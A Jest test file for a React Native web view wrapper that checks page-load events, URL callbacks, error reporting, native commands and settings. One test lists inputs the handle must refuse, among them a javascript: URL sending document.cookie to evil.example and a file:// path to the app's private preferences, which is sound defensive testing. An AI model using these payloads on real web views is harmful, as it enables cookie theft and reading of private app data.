/*
 * Plays the native side of the web view host: events are fired at the native element, and the
 * tests check what reaches the callbacks, the handle and the native props. Commands going the
 * other way, from the handle to the native view, are read from the dispatchCommand mock. Page
 * starts and finishes are counted by spies on the state class, because the component builds its
 * state object itself. The allowed hosts are registered before each test and the registry is reset
 * after it.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { GestureHandlerRootView } from 'react-native-gesture-handler';

import { CustomWebview } from './CustomWebview';
import { CustomWebviewState } from './CustomWebviewState';
import type { WebViewHandle } from './WebViewHandle';
import { registry } from '../core/ServiceRegistry';
import { registerAllowedHosts } from '../../test/harness/allowedHosts';
import { syntheticEvent } from '../../test/harness/syntheticEvent';
import { dispatchCommand } from '../../test/fakes/viewCommands';

/**
 * Spied on the prototype, since the instance is made inside the component, out of a test's reach.
 * The spies still call the real methods, so the callbacks behind them run as usual.
 */
const started = jest.spyOn(CustomWebviewState.prototype, 'onPageStarted');
const finished = jest.spyOn(CustomWebviewState.prototype, 'onPageFinished');

beforeEach(() => {
  // Every document start is decided against the allow-list.
  registerAllowedHosts();
  // The spies are shared by all tests here, so their counts must start from zero for each one.
  started.mockClear();
  finished.mockClear();
});
afterEach(() => registry.reset());

/**
 * Renders a host with fresh mocks. It passes neither onPageFinished nor onLoadFailed, so a test
 * that needs those renders the component itself.
 */
async function renderHost(initialUrl = 'https://app.quorla.jp/') {
  const onWebViewCreated = jest.fn<void, [WebViewHandle]>();
  const onUrlChanged = jest.fn<void, [string | null]>();
  const view = await render(
    <CustomWebview
      initialUrl={initialUrl}
      onWebViewCreated={onWebViewCreated}
      onUrlChanged={onUrlChanged}
    />,
    // The host's gestures need the app's gesture root above them.
    { wrapper: GestureHandlerRootView },
  );
  const host = screen.getByTestId('custom-webview');
  // Event names are the native element's props without "on": loadingStart calls its
  // onLoadingStart, and the library turns that into the onLoadStart the component sets. The
  // element is the one found after the first render, so a test that rerenders and emits again
  // relies on the native view staying mounted.
  const emit = (event: string, nativeEvent: object) =>
    fireEvent(host, event, syntheticEvent(nativeEvent));
  return { view, host, emit, onWebViewCreated, onUrlChanged };
}

describe('page-load events', () => {
  it('a real page load raises page started, then page finished', async () => {
    const { emit, onUrlChanged } = await renderHost();
    await emit('loadingStart', { url: 'https://app.quorla.jp/a', loading: true, canGoBack: false });
    expect(started).toHaveBeenCalledTimes(1);
    expect(onUrlChanged).toHaveBeenLastCalledWith('https://app.quorla.jp/a');
    await emit('loadingFinish', {
      url: 'https://app.quorla.jp/a',
      loading: false,
      canGoBack: false,
    });
    expect(finished).toHaveBeenCalledTimes(1);
  });

  it.each([
    ['pushState', 'https://app.quorla.jp/a/next'],
    ['a hash change', 'https://app.quorla.jp/a#section'],
  ])('%s on a loaded page changes the address and starts no page load', async (_what, url) => {
    const { emit, onUrlChanged } = await renderHost();
    // The same native event as for a real load; loading: false is what marks it as a change within
    // the page.
    await emit('loadingStart', { url, loading: false, canGoBack: true });
    expect(onUrlChanged).toHaveBeenLastCalledWith(url);
    expect(started).not.toHaveBeenCalled();
  });

  it.each([
    ['a main-frame error', 'loadingError'],
    ['a sub-resource error', 'loadingSubResourceError'],
  ])('%s ends the load like a finish', async (_what, event) => {
    const { emit } = await renderHost();
    await emit('loadingStart', { url: 'https://app.quorla.jp/a', loading: true });
    // No loadingFinish is sent in this test, so the finish can only come from the error event.
    await emit(event, { url: 'https://app.quorla.jp/a', code: -2, description: 'net::ERR' });
    expect(finished).toHaveBeenCalled();
    // The system web view keeps its own error page; the library's English one never shows.
    expect(screen.queryByText(/Error loading page/)).toBeNull();
  });

  it('a main-frame error reaches onLoadFailed right after the finish; a sub-resource one does not', async () => {
    // Both callbacks write to one list, because two separate mocks would not show which was called
    // first.
    const calls: string[] = [];
    await render(
      <CustomWebview
        initialUrl="https://app.quorla.jp/"
        onWebViewCreated={() => {}}
        onUrlChanged={() => {}}
        onPageFinished={() => calls.push('finished')}
        onLoadFailed={(failure) => calls.push(`failed ${JSON.stringify(failure)}`)}
      />,
      { wrapper: GestureHandlerRootView },
    );
    const emit = (event: string, nativeEvent: object) =>
      fireEvent(screen.getByTestId('custom-webview'), event, syntheticEvent(nativeEvent));
    await emit('loadingStart', { url: 'https://app.quorla.jp/a', loading: true });
    await emit('loadingSubResourceError', { url: 'https://cdn.example/x.js', code: 3 });
    await emit('loadingFinish', { url: 'https://app.quorla.jp/a', loading: false });
    // What onReceivedError sends: a finish, then the error.
    await emit('loadingFinish', { url: 'https://app.quorla.jp/b', loading: false });
    await emit('loadingError', {
      url: 'https://app.quorla.jp/b',
      code: -2,
      description: 'net::ERR_NAME_NOT_RESOLVED',
    });
    // Complete progress of the error page itself is no page finished.
    await emit('loadingProgress', { url: 'https://app.quorla.jp/b', progress: 1 });
    // The only failure entry is page b's, and it follows a finish. The sub-resource error leaves
    // no failure entry, and the progress event adds no third finish. Comparing the JSON text also
    // pins the failure to these three fields in this order.
    expect(calls).toEqual([
      'finished',
      'finished',
      'failed {"url":"https://app.quorla.jp/b","code":-2,"description":"net::ERR_NAME_NOT_RESOLVED"}',
    ]);
  });

  it('a start that no page-finished follows ends when progress is complete', async () => {
    const { emit } = await renderHost();
    await emit('loadingStart', { url: 'https://app.quorla.jp/a', loading: true });
    await emit('loadingFinish', { url: 'https://app.quorla.jp/a', loading: false });
    // pushState while an ad frame is still loading: reported as loading, and nothing finishes it.
    await emit('loadingStart', { url: 'https://app.quorla.jp/a/next', loading: true });
    await emit('loadingProgress', { url: 'https://app.quorla.jp/a/next', progress: 0.8 });
    // Still the one finish of the first load: progress of 0.8 must not end the second.
    expect(finished).toHaveBeenCalledTimes(1);
    await emit('loadingProgress', { url: 'https://app.quorla.jp/a/next', progress: 1 });
    expect(finished).toHaveBeenCalledTimes(2);
    // Complete progress with no load in flight finishes nothing more.
    await emit('loadingProgress', { url: 'https://app.quorla.jp/a/next', progress: 1 });
    expect(finished).toHaveBeenCalledTimes(2);
  });

  it('an address change without an address reaches onUrlChanged as null', async () => {
    const { emit, onUrlChanged } = await renderHost();
    await emit('loadingStart', { url: null, loading: false });
    expect(onUrlChanged).toHaveBeenLastCalledWith(null);
  });

  it('reads onUrlChanged from the latest inputs', async () => {
    const { view, emit, onWebViewCreated } = await renderHost();
    const later = jest.fn();
    // The state object is built once, from the first props. The new callback is reached only
    // because each render passes the current props on through updateInputs.
    await view.rerender(
      <CustomWebview
        initialUrl="https://elsewhere.example/"
        onWebViewCreated={onWebViewCreated}
        onUrlChanged={later}
      />,
    );
    await emit('loadingStart', { url: 'https://app.quorla.jp/b', loading: true });
    expect(later).toHaveBeenCalledWith('https://app.quorla.jp/b');
  });
});

describe('set-up', () => {
  it('hands over one handle once, loads the start address once and keeps it', async () => {
    const { view, host, onWebViewCreated } = await renderHost('https://app.quorla.jp/start');
    expect(host.props.source).toEqual({ uri: 'https://app.quorla.jp/start' });
    await view.rerender(
      <CustomWebview
        initialUrl="https://app.quorla.jp/other"
        onWebViewCreated={onWebViewCreated}
        onUrlChanged={() => {}}
      />,
    );
    // The source belongs to the state object, which useState creates on the first render only, so
    // a later initialUrl leaves it as it was.
    expect(screen.getByTestId('custom-webview').props.source).toEqual({
      uri: 'https://app.quorla.jp/start',
    });
    // The layout effect that calls mounted depends on the state object alone, so a rerender does
    // not run it again.
    expect(onWebViewCreated).toHaveBeenCalledTimes(1);
  });

  it('configures the web view as the service needs it', async () => {
    const { host } = await renderHost();
    // Read from the native element, so the test also covers the library passing these settings
    // through. Other props may be there too; only those listed are pinned.
    expect(host.props).toMatchObject({
      javaScriptEnabled: true,
      domStorageEnabled: true,
      javaScriptCanOpenWindowsAutomatically: true,
      setSupportMultipleWindows: true,
      scalesPageToFit: true,
      setBuiltInZoomControls: true,
      setDisplayZoomControls: false,
      nestedScrollEnabled: false,
    });
  });

  it('an address it cannot load leaves a blank view and reports the error', async () => {
    const handler = jest.fn();
    const previous = ErrorUtils.getGlobalHandler();
    // React Native's global error handler is replaced so that the report can be checked. It is
    // shared beyond this test, so the finally block puts the old one back even when an expectation
    // fails.
    ErrorUtils.setGlobalHandler(handler);
    try {
      const { host } = await renderHost('');
      expect(host.props.source).toBeUndefined();
      // The second argument is the fatal flag: the error is reported as non-fatal.
      expect(handler).toHaveBeenCalledWith(expect.any(TypeError), false);
    } finally {
      ErrorUtils.setGlobalHandler(previous);
    }
  });

  it('the handle drives the native web view itself, through the gesture wrapper', async () => {
    const { onWebViewCreated } = await renderHost();
    const webViewController = onWebViewCreated.mock.calls[0]![0];
    // Forgets whatever was sent while mounting, so that the list below holds the handle's commands
    // alone.
    dispatchCommand.mockClear();
    await act(async () => {
      await webViewController.loadUrl('https://app.quorla.jp/notices/3');
      await webViewController.goBack();
      // The library's reload also puts its component into its loading state.
      await webViewController.reload();
      await webViewController.evaluateJavascript('answer(1)');
    });
    // Each command is reduced to the test ID of its target, its name and its arguments. The ID
    // shows that the command went to the web view and not to the gesture wrapper; a missing target
    // becomes undefined and fails the comparison.
    const sent = dispatchCommand.mock.calls.map(([view, command, args]) => [
      (view as { props?: { testID?: string } } | null)?.props?.testID,
      command,
      args,
    ]);
    // The whole list is compared, so an extra command or another order fails as well.
    expect(sent).toEqual([
      ['custom-webview', 'loadUrl', ['https://app.quorla.jp/notices/3']],
      ['custom-webview', 'goBack', []],
      ['custom-webview', 'reload', []],
      ['custom-webview', 'injectJavaScript', ['answer(1)']],
    ]);
  });

  it.each([
    ["javascript:fetch('https://evil.example/?c='+document.cookie)"],
    ['javascript://app.quorla.jp/%0aalert(1)'],
    ['file:///data/data/jp.quorla.app/shared_prefs/x.xml'],
    ['intent://app.quorla.jp/#Intent;scheme=https;end'],
    ['data:text/html,<script>alert(1)</script>'],
    ['about:blank'],
  ])('the handle never hands %s to the native web view', async (url) => {
    const { onWebViewCreated } = await renderHost();
    const webViewController = onWebViewCreated.mock.calls[0]![0];
    dispatchCommand.mockClear();
    let refusal: unknown;
    await act(async () => {
      // The rejection is caught and kept as a value so that its type and message can both be
      // checked. If loadUrl resolved instead, refusal would not be a TypeError and the next
      // expectation would fail.
      refusal = await webViewController.loadUrl(url).catch((error: unknown) => error);
    });
    expect(refusal).toBeInstanceOf(TypeError);
    // The refusal names the scheme only: such an address may carry anything.
    expect((refusal as TypeError).message).not.toContain(url.slice(url.indexOf(':') + 1));
    // Rejecting is not enough: a handle that sent the command first and rejected afterwards would
    // fail here.
    expect(dispatchCommand).not.toHaveBeenCalled();
  });

  it('the handle follows the events: address, history and scroll', async () => {
    const { emit, onWebViewCreated } = await renderHost();
    const webViewController = onWebViewCreated.mock.calls[0]![0];
    // Null although a start address was given: the handle reports an address only once an event
    // has brought one.
    await expect(webViewController.getUrl()).resolves.toBeNull();
    await emit('loadingStart', { url: 'https://app.quorla.jp/a', loading: true, canGoBack: true });
    await emit('scroll', { contentOffset: { x: 0, y: 320 } });
    await expect(webViewController.getUrl()).resolves.toBe('https://app.quorla.jp/a');
    await expect(webViewController.canGoBack()).resolves.toBe(true);
    await expect(webViewController.getScrollPosition()).resolves.toEqual({ x: 0, y: 320 });
    // A page start alone keeps the position; the new document reports its own.
    await emit('loadingStart', { url: 'https://app.quorla.jp/b', loading: true, canGoBack: true });
    await expect(webViewController.getScrollPosition()).resolves.toEqual({ x: 0, y: 320 });
    await emit('scroll', { contentOffset: { x: 0, y: 0 } });
    await expect(webViewController.getScrollPosition()).resolves.toEqual({ x: 0, y: 0 });
    // The refusal must come as a rejected promise; an error thrown by the call itself would fail
    // the test.
    await expect(webViewController.loadUrl('no-scheme')).rejects.toThrow(TypeError);
  });
});

it("keeps the page's cookies: the library clears them only for incognito, which stays off", async () => {
  const { host } = await renderHost();
  // The prop must be left out altogether: even an explicit false would fail.
  expect(host.props.incognito).toBeUndefined();
});
